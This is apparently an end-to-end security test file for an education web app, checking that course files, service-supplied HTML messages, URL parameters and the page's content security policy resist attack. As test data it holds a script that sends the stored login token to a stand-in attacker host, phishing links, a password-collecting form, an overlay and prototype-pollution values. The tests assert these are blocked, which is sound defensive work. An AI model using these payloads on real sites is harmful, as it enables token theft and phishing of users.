import { createHash } from 'node:crypto'
import { describe, expect, inject, it } from 'vitest'
import type { Page, Route } from 'playwright-core'
import { DEMO, baseUrl, currentRoute, expectToast, openApp, storageValue, top, waitForRoute, type Override } from './harness'

const LOGIN = 'pages/account/enterpaiselogin'
const PASSWORD = 'pages/account/password'
/** A sale course with courseware for the signed-in demo user. */
const SALE_COURSE = 'pages/course/details/record?itemID=101&type=1&plat=1&sourceID=0&sourceType=3'
/** The demo's course whose introduction carries hostile HTML, among it an element named like a shell plugin. */
const SAFETY_INTRO = 'pages/course/details/record?itemID=104&type=1&plat=1&sourceID=0&sourceType=3'
const MESSAGES = 'pages/mine/message/list?types=10'
const MESSAGE = 'pages/mine/message/detail'

/** A host outside the app that collects what a script in a file would send it. */
const ATTACKER = 'https://files.attacker.test'
/** Where the hostile course files lie: the app's own origin, as the service's files do in the demo. */
const files = () => `${new URL(baseUrl()).origin}/dl`

const reply = (data: unknown) => JSON.stringify({ error: 0, message: '', data })

/** Links into the app (the meeting sign-in) as the page resolves them, however they are spelt. */
const INSIDE_SPELLINGS = [
  'http:.#/pages/mine/code/index?id=777',
  'http:%2e#/pages/mine/code/index?id=777',
  'HTTP:./#/pages/mine/code/index?id=777',
  'http:/#/pages/mine/code/index?id=777',
]

/** The course's courseware list answered with one row of the given file address. */
function courseware(fileUrl: string, filename = 'doc.pdf'): Override {
  const row = { id: 9, name: '课程讲义', downloadCount: 3, createdAt: '2026-12-01 10:00:00', file: { filename, fileUrl } }
  return { path: 'course-center/common/course-sale/course-attachments', raw: reply([row]) }
}

/** Serves the course files by their name, and records every request to the outside host (what a script would send). */
async function serveFiles(page: Page, served: Record<string, { type: string; body: string }>): Promise<string[]> {
  const sent: string[] = []
  await page.context().route(`${ATTACKER}/**`, (route: Route) => {
    sent.push(route.request().url())
    return route.fulfill({ status: 204, body: '' })
  })
  await page.context().route(`${files()}/**`, (route: Route) => {
    const file = served[new URL(route.request().url()).pathname.replace(/^\/dl\//, '')]
    return route.fulfill(file ? { status: 200, contentType: file.type, body: file.body } : { status: 404, body: '' })
  })
  return sent
}

async function openCourseware(page: Page): Promise<void> {
  await top(page).locator('.detail__tabs .tabs__item', { hasText: '课件' }).click()
  await top(page).getByText('课程讲义').click()
}

const fileMask = (page: Page) => page.locator('.van-toast', { hasText: '获取文件资源中...' })

describe('course files', () => {
  it('a ".pdf" answered as HTML with a script opens only as a PDF: nothing runs and the token stays unread', async () => {
    const page = await openApp({ path: SALE_COURSE, signedIn: true, overrides: [courseware(`${files()}/doc.pdf`)] })
    const steal = `<script>new Image().src = '${ATTACKER}/steal?t=' + encodeURIComponent(localStorage.getItem('pinia_token'))</script>`
    const sent = await serveFiles(page, { 'doc.pdf': { type: 'text/html', body: `<html><body>${steal}讲义</body></html>` } })
    const opened = page.context().waitForEvent('page')
    await openCourseware(page)
    const viewer = await opened
    await viewer.waitForLoadState('load')
    expect(sent).toEqual([])
    expect(viewer.url()).toMatch(/^blob:/)
    expect(await viewer.evaluate(() => document.contentType)).toBe('application/pdf')
    await fileMask(page).waitFor({ state: 'hidden' })
  })

  it.each([
    ['a last segment that does not decode, answered with the file: the document opens', 'a%E0%A4%A.pdf', 'doc.pdf', false],
    ['an address without ".pdf" answered as bare bytes, of a row named as a PDF: it opens as one', 'getfile?id=9', '讲义.pdf', false],
    ['an address the browser cannot send to: the failure is told', 'https://[files/a.pdf', 'doc.pdf', true],
  ])('%s and the file mask ends', async (_, address, filename, fails) => {
    const fileUrl = address.startsWith('https:') ? address : `${files()}/${address}`
    const page = await openApp({ path: SALE_COURSE, signedIn: true, overrides: [courseware(fileUrl, filename)] })
    const pdf = '%PDF-1.4\n%%EOF\n'
    await serveFiles(page, {
      'a%E0%A4%A.pdf': { type: 'application/pdf', body: pdf },
      getfile: { type: 'application/octet-stream', body: pdf },
    })
    const opened = fails ? undefined : page.context().waitForEvent('page')
    await openCourseware(page)
    if (fails) await expectToast(page, '预览文件资源失败，请检查网络是否正常，在重来')
    else {
      const viewer = await opened
      expect(viewer?.url()).toMatch(/^blob:/)
      await viewer?.waitForLoadState('load')
      expect(await viewer?.evaluate(() => document.contentType)).toBe('application/pdf')
    }
    await fileMask(page).waitFor({ state: 'hidden' })
  })
})

describe('service HTML', () => {
  it('a message with links, a sign-in form and a full-screen overlay: only the outside link leaves, and only outside the app', async () => {
    const inside = `${baseUrl()}#/pages/mine/code/index?id=1`
    const content = [
      '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff" data-test="overlay">账号异常</div>',
      `<p><a href="https://phish.attacker.test/login">查看详情</a> <a href="#/pages/mine/code/index?id=1">一键签到</a> <a href="${inside}">本站签到</a></p>`,
      // Spellings a parser without the page's address takes for a host of their own.
      `<p>${INSIDE_SPELLINGS.map((href, i) => `<a href="${href}">会议签到${i}</a>`).join(' ')}</p>`,
      '<form action="https://phish.attacker.test/collect" method="post">请重新登录<input name="pw" type="password"><button>登录</button></form>',
    ].join('')
    const row = { id: 7001, title: '账号安全提醒', content, sendTime: '2026-12-31 09:30:00', isView: { value: 1, name: '已读' } }
    const page = await openApp({ path: MESSAGES, signedIn: true, overrides: [{ path: 'message/user/message-user/list-page', raw: reply([row]) }] })
    await page.context().route('https://phish.attacker.test/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: 'outside' }))

    // In the list, the outside link is the whole tap: it opens outside and the message stays closed.
    const card = top(page).locator('[data-test="message-row"]').first()
    let opened = page.context().waitForEvent('page')
    await card.getByText('查看详情').click()
    expect((await opened).url()).toBe('https://phish.attacker.test/login')
    expect(await currentRoute(page)).toBe(MESSAGES)

    await card.getByText('账号安全提醒').click()
    await waitForRoute(page, MESSAGE)
    const body = top(page).locator('[data-test="message-content"]')
    await body.getByText('请重新登录').waitFor()
    expect(await body.locator('form, input, button, textarea, select').count()).toBe(0)
    expect(await body.locator('[data-test="overlay"]').evaluate((el) => getComputedStyle(el).position)).toBe('static')

    // The links into the app lead nowhere; then the outside one opens a page of its own, with no hold on the app.
    await body.getByText('一键签到').click()
    await body.getByText('本站签到').click()
    opened = page.context().waitForEvent('page')
    await body.getByText('查看详情').click()
    const outside = await opened
    expect(outside.url()).toBe('https://phish.attacker.test/login')
    expect(await outside.evaluate(() => window.opener)).toBeNull()
    expect(await currentRoute(page)).toBe(MESSAGE)
    expect(page.context().pages()).toHaveLength(3)
    // What is kept is the absolute outside address; a middle click on any link opens nothing of the
    // app: only the outside link opens a tab (which the browser opens past the journey's routing).
    const links = body.locator('a')
    expect(await body.locator('a[href]').evaluateAll((all) => all.map((a) => a.getAttribute('href')))).toEqual(['https://phish.attacker.test/login'])
    // From the last: a tab opened in front would slow the clicks after it.
    for (let i = (await links.count()) - 1; i >= 0; i--) await links.nth(i).click({ button: 'middle' })
    await expect.poll(() => page.context().pages().length).toBe(4)
    const middle = page.context().pages()[3]
    await middle.waitForLoadState()
    expect(middle.url().startsWith(baseUrl())).toBe(false)
    expect(await currentRoute(page)).toBe(MESSAGE)
    // Nothing lies over the app: its own back button still takes the tap.
    await top(page).getByRole('button', { name: '返回' }).click()
    await waitForRoute(page, 'pages/mine/message/list')
  })

  it('an element named like the push plugin on the page below leaves sign-in working', async () => {
    const page = await openApp({ path: SAFETY_INTRO })
    await top(page).locator('.intro__html').getByText('遇到可疑邮件').waitFor()
    await top(page).locator('.detail__bar').getByRole('button').last().click()
    await waitForRoute(page, LOGIN)
    await top(page).getByRole('button', { name: '密码登录' }).click()
    await waitForRoute(page, PASSWORD)
    await top(page).getByPlaceholder('请输入手机号码').fill(DEMO.phone)
    await top(page).getByPlaceholder('请输入密码').fill(DEMO.password)
    await top(page).getByRole('checkbox').click()
    await top(page).getByRole('button', { name: '登录', exact: true }).click()
    await expectToast(page, '登录成功')
    await expect.poll(() => storageValue(page, 'pinia_userdata')).toMatchObject({ id: DEMO.userId })
  })
})

describe('values from outside', () => {
  it.each([
    ['pages/mine/message/list?types=constructor', '.gl-nav__title', ''],
    ['pages/mine/error-topic/stay?type=toString', '.stay__heading', ''],
    ['pages/mine/setup/aboutus?status=__proto__', '.gl-nav__title', '关于我们'],
  ])('%s shows what an unknown value shows in %s: "%s"', async (path, where, title) => {
    const page = await openApp({ path, signedIn: true })
    const shown = top(page).locator(where)
    await shown.waitFor({ state: 'attached' })
    expect((await shown.textContent())?.trim()).toBe(title)
    expect(await top(page).innerText()).not.toMatch(/function|native code|\[object/)
  })
})

describe("the page's policy", () => {
  it.each([
    ['the demo build', 'baseUrl', "'self' https:"],
    ['the build against a service', 'serviceBuildUrl', `'self' ${new URL(inject('serviceApi')).origin} https: ${inject('namedFileHost')}`],
  ] as const)('%s ships it before its scripts, naming the start-up script it ships and the hosts it talks to', async (_what, build, hosts) => {
    const html = await (await fetch(inject(build))).text()
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? ''
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map((m) => createHash('sha256').update(m[1]).digest('base64'))
    expect(inline).toHaveLength(1)
    expect(policy).toContain(`script-src 'self' 'sha256-${inline[0]}' 'wasm-unsafe-eval';`)
    expect(policy).toContain(`connect-src ${hosts};`)
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'))
  })
})
